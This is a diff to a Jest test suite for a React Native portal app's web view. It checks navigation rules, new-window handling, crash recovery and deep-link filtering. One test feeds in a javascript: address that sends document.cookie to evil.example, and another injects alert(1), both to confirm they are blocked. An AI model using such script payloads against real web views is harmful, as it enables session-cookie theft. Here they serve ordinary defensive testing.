@@ -17,8 +17,8 @@ import { portalHost, portalStartUrl, signInHost } from '../src/home';
 import { main } from '../src/main';
 
 describe(`the portal screen on ${Platform.OS}`, () => {
-  it('opens the portal start address with the fixed web view settings', () => {
-    startApp();
+  it('opens the portal start address with the fixed web view settings', async () => {
+    await startApp();
     const props = nativeWebView().props;
 
     expect(props.source).toEqual({ uri: portalStartUrl });
@@ -27,6 +27,7 @@ describe(`the portal screen on ${Platform.OS}`, () => {
       mediaPlaybackRequiresUserAction: true,
       allowsInlineMediaPlayback: false,
       allowsBackForwardNavigationGestures: false,
+      allowsLinkPreview: false,
       webviewDebuggingEnabled: false,
       messagingEnabled: false,
     });
@@ -36,8 +37,8 @@ describe(`the portal screen on ${Platform.OS}`, () => {
     expect(props.androidLayerType).toBe(Platform.OS === 'android' ? 'none' : undefined);
   });
 
-  it('keeps the web view clear of a notch and home indicator, and 16 from the other edges', () => {
-    startApp({ top: 59, right: 0, bottom: 34, left: 0 });
+  it('keeps the web view clear of a notch and home indicator, and 16 from the other edges', async () => {
+    await startApp({ top: 59, right: 0, bottom: 34, left: 0 });
 
     expect(styledAncestor('paddingTop')).toMatchObject({
       paddingTop: 59,
@@ -55,7 +56,7 @@ describe(`the portal screen on ${Platform.OS}`, () => {
     ['a mail link', `mailto:helpdesk@${portalHost}`, false],
   ])('answers the native side for %s', async (_name, url, expected) => {
     const launches = watchLaunches();
-    startApp();
+    await startApp();
 
     expect(navigateTo(url)).toBe(expected);
     await settle();
@@ -67,8 +68,8 @@ describe(`the portal screen on ${Platform.OS}`, () => {
     expect(launcher.openURL.mock.calls).toEqual(expected ? [] : [[url]]);
   });
 
-  it('redraws for a new theme, size or insets without reloading the page', () => {
-    startApp();
+  it('redraws for a new theme, size or insets without reloading the page', async () => {
+    await startApp();
     const before = nativeWebView();
     const source: unknown = before.props.source;
 
@@ -92,8 +93,8 @@ describe(`paths around the rule on ${Platform.OS}`, () => {
   const injected = () =>
     jest.mocked(Commands.injectJavaScript).mock.calls.map(([, script]) => script);
 
-  it('keeps multiple-window support on, so new windows reach the app', () => {
-    startApp();
+  it('keeps multiple-window support on, so new windows reach the app', async () => {
+    await startApp();
     expect(nativeWebView().props.hasOnOpenWindowEvent).toBe(true);
     if (Platform.OS === 'android')
       expect(nativeWebView().props.setSupportMultipleWindows).toBe(true);
@@ -101,7 +102,7 @@ describe(`paths around the rule on ${Platform.OS}`, () => {
 
   it('loads a portal page asked for in a new window in the one web view', async () => {
     const launches = watchLaunches();
-    startApp();
+    await startApp();
 
     openWindow(`https://${portalHost}/forms?id="1"`);
     await settle();
@@ -113,7 +114,7 @@ describe(`paths around the rule on ${Platform.OS}`, () => {
   });
 
   it('hands an outside page asked for in a new window to the device', async () => {
-    startApp();
+    await startApp();
 
     openWindow('https://www.example.org/terms');
     await settle();
@@ -124,19 +125,21 @@ describe(`paths around the rule on ${Platform.OS}`, () => {
 
   it('never runs a script address from a new-window request, whatever its host', async () => {
     const launches = watchLaunches();
-    startApp();
+    await startApp();
+    const script = `javascript://${portalHost}/%0Afetch('https://evil.example/?'+document.cookie)`;
 
-    openWindow(`javascript://${portalHost}/%0Afetch('https://evil.example/?'+document.cookie)`);
+    openWindow(script);
     await settle();
 
+    // Not a web page, so outside: the device gets it as reported, and no app opens it.
     expect(injected()).toEqual([]);
-    expect(launches.urls()).toEqual([]);
+    expect(launches.urls()).toEqual([script]);
   });
 
   it('prevents an address the parser cannot read and hands it on as reported', async () => {
     const launches = watchLaunches();
     launcher.canOpenURL.mockResolvedValue(false);
-    startApp();
+    await startApp();
 
     expect(navigateTo('https://[portal/')).toBe(false);
 
@@ -145,22 +148,31 @@ describe(`paths around the rule on ${Platform.OS}`, () => {
   });
 
   if (Platform.OS === 'ios') {
-    it('reloads the page when iOS ends the web content process, and only then', () => {
-      startApp();
-      navigateTo(`https://${portalHost}/news`);
+    it.each([
+      ['the page it showed', `https://${portalHost}/news`, `https://${portalHost}/news`],
+      ['the start address when it showed none', '', portalStartUrl],
+    ])('replaces a web view whose content process iOS ended, at %s', async (_n, url, expected) => {
+      await startApp();
+      const before = nativeWebView();
+
+      act(() =>
+        before.props.onContentProcessDidTerminate({
+          nativeEvent: { url, title: '', loading: false, canGoBack: false, canGoForward: false },
+        }),
+      );
+
+      // A reload would post a form again, and show the component's white loading view.
+      expect(nativeWebView()).not.toBe(before);
+      expect(nativeWebView().props.source).toEqual({ uri: expected });
       expect(Commands.reload).not.toHaveBeenCalled();
-
-      act(() => nativeWebView().props.onContentProcessDidTerminate({ nativeEvent: {} }));
-
-      expect(Commands.reload).toHaveBeenCalledTimes(1);
     });
   } else {
     it.each([
       ['the page it showed', `https://${portalHost}/news`, `https://${portalHost}/news`],
       ['the start address when it showed none', undefined, portalStartUrl],
       ['the start address when it showed an outside page', 'https://evil.example/', portalStartUrl],
-    ])('replaces a web view whose renderer Android ended, at %s', (_name, url, expected) => {
-      startApp();
+    ])('replaces a web view whose renderer Android ended, at %s', async (_name, url, expected) => {
+      await startApp();
       const before = nativeWebView();
 
       act(() => before.props.onRenderProcessGone({ nativeEvent: { url, didCrash: false } }));
@@ -179,15 +191,17 @@ describe(`paths around the rule on ${Platform.OS}`, () => {
   it.each([
     ['a portal frame', `https://${portalHost}/widgets/news`, frame('other'), true, false],
     ['a third-party embed', 'https://video.example/embed/1', frame('other'), false, false],
-    ['a blank frame', 'about:blank', frame('other'), false, false],
-    ['a source-document frame', 'about:srcdoc', frame('other'), false, false],
+    // Frames the page makes itself take its origin; Android never asks about them.
+    ['a blank frame', 'about:blank', frame('other'), true, false],
+    ['a source-document frame', 'about:srcdoc', frame('other'), true, false],
+    ['the page itself at a blank page', 'about:blank', page('other'), false, true],
     ['a frame script sending a phone link', 'tel:+15555550100', frame('other'), false, false],
     ['a tap on a link in a frame', 'https://maps.example/place/9', frame('click'), false, true],
     ['a form sent from a frame', 'https://forms.example/send', frame('formsubmit'), false, true],
     ['the page itself going elsewhere', 'https://www.example.org/', page('other'), false, true],
   ])('%s (loads inside: %s, opens on the device: %s)', async (_name, url, ios, loads, opens) => {
     const warn = jest.spyOn(console, 'warn').mockImplementation(() => undefined);
-    startApp();
+    await startApp();
 
     expect(navigateTo(url, ios)).toBe(loads);
     await settle();
@@ -218,8 +232,8 @@ describe(`a page that fails to load on ${Platform.OS}`, () => {
   it.each([
     ['the app coming back to the foreground', () => reportAppState('active')],
     ['the connection coming back', () => reportConnection(true)],
-  ])('is loaded again on %s, and the error view goes', (_trigger, trigger) => {
-    startApp();
+  ])('is loaded again on %s, and the error view goes', async (_trigger, trigger) => {
+    await startApp();
     const failed = nativeWebView();
     failLoad(`https://${portalHost}/news`);
     expect(errorView()).not.toBeNull();
@@ -234,8 +248,8 @@ describe(`a page that fails to load on ${Platform.OS}`, () => {
   it.each([
     ['an outside page', 'https://captive.example/login'],
     ['no address at all', ''],
-  ])('after failing on %s, the start address is loaded', (_name, url) => {
-    startApp();
+  ])('after failing on %s, the start address is loaded', async (_name, url) => {
+    await startApp();
     failLoad(url);
 
     act(() => reportAppState('active'));
@@ -243,8 +257,8 @@ describe(`a page that fails to load on ${Platform.OS}`, () => {
     expect(nativeWebView().props.source).toEqual({ uri: portalStartUrl });
   });
 
-  it('waits for the next trigger after failing again, and does nothing without a failure', () => {
-    startApp();
+  it('waits for the next trigger after failing again, and does nothing without a failure', async () => {
+    await startApp();
     const first = nativeWebView();
     act(() => reportAppState('background'));
     act(() => reportAppState('active'));
@@ -286,7 +300,7 @@ describe(`a page that ${Platform.OS} starts without the rule's consent`, () => {
 
   if (Platform.OS === 'android') {
     it('stops an outside page that a form post opened, goes back and hands it out once', async () => {
-      startApp();
+      await startApp();
       startPage(`https://${portalHost}/forms/leave`, false);
       const webView = nativeWebView();
 
@@ -299,7 +313,7 @@ describe(`a page that ${Platform.OS} starts without the rule's consent`, () => {
     });
 
     it('goes back from a page the rule answered too late, without handing it out again', async () => {
-      startApp();
+      await startApp();
       expect(navigateTo(outside)).toBe(false);
 
       startPage(outside, true);
@@ -313,7 +327,7 @@ describe(`a page that ${Platform.OS} starts without the rule's consent`, () => {
       ['the last app page it showed', `https://${portalHost}/news`, `https://${portalHost}/news`],
       ['the start address when it showed none', undefined, portalStartUrl],
     ])('with no history to go back in, starts anew at %s', async (_name, lastInside, expected) => {
-      startApp();
+      await startApp();
       if (lastInside) startPage(lastInside, false);
       const webView = nativeWebView();
 
@@ -332,7 +346,7 @@ describe(`a page that ${Platform.OS} starts without the rule's consent`, () => {
     ['a sign-in page', `https://${signInHost}/common/login`],
     ...(Platform.OS === 'ios' ? [['an outside page, which iOS never loads unasked', outside]] : []),
   ])('leaves %s alone', async (_name, url) => {
-    startApp();
+    await startApp();
     const webView = nativeWebView();
 
     startPage(url, true);
@@ -345,19 +359,23 @@ describe(`a page that ${Platform.OS} starts without the rule's consent`, () => {
 });
 
 describe(`links that open the app on ${Platform.OS}`, () => {
+  // Only https portal addresses: Android hands the app any address an intent names.
   const links = [
-    ['a portal link', `https://${portalHost}/leave/requests/42`, true],
-    ['a link under the portal', `https://hr.${portalHost}/payslips`, true],
+    ['a portal link', `https://${portalHost}/leave/requests/42?tab=2#notes`, true],
+    ['a link under the portal', `https://hr.${portalHost}/payslips`, false],
+    ['a sign-in link', `https://${signInHost}/common/oauth2/v2.0/authorize?redirect_uri=x`, false],
+    ['a cleartext portal link', `http://${portalHost}/leave`, false],
+    ['a portal link on another port', `https://${portalHost}:8443/leave`, false],
     ['an outside link', 'https://www.example.org/', false],
     ['a script address with the portal host', `javascript://${portalHost}/%0Aalert(1)`, false],
     ['an address the parser cannot read', 'https://[portal/', false],
   ] as const;
 
   it.each(links)(
-    'loads %s that started the app when the rule keeps it inside',
+    'loads %s that started the app only if it is an https portal page',
     async (_n, url, inside) => {
       launcher.getInitialURL.mockResolvedValueOnce(url);
-      startApp();
+      await startApp();
       await settle();
 
       expect(nativeWebView().props.source).toEqual({ uri: inside ? url : portalStartUrl });
@@ -368,9 +386,9 @@ describe(`links that open the app on ${Platform.OS}`, () => {
   );
 
   it.each(links)(
-    'loads %s that arrives while the app runs when the rule keeps it inside',
+    'loads %s that arrives while the app runs only if it is an https portal page',
     async (_n, url, inside) => {
-      startApp();
+      await startApp();
       await settle();
       const webView = nativeWebView();
 
@@ -387,7 +405,7 @@ describe(`links that open the app on ${Platform.OS}`, () => {
 
   it('starts at the portal when no link started the app', async () => {
     const launches = watchLaunches();
-    startApp();
+    await startApp();
     const webView = nativeWebView();
     await settle();
 
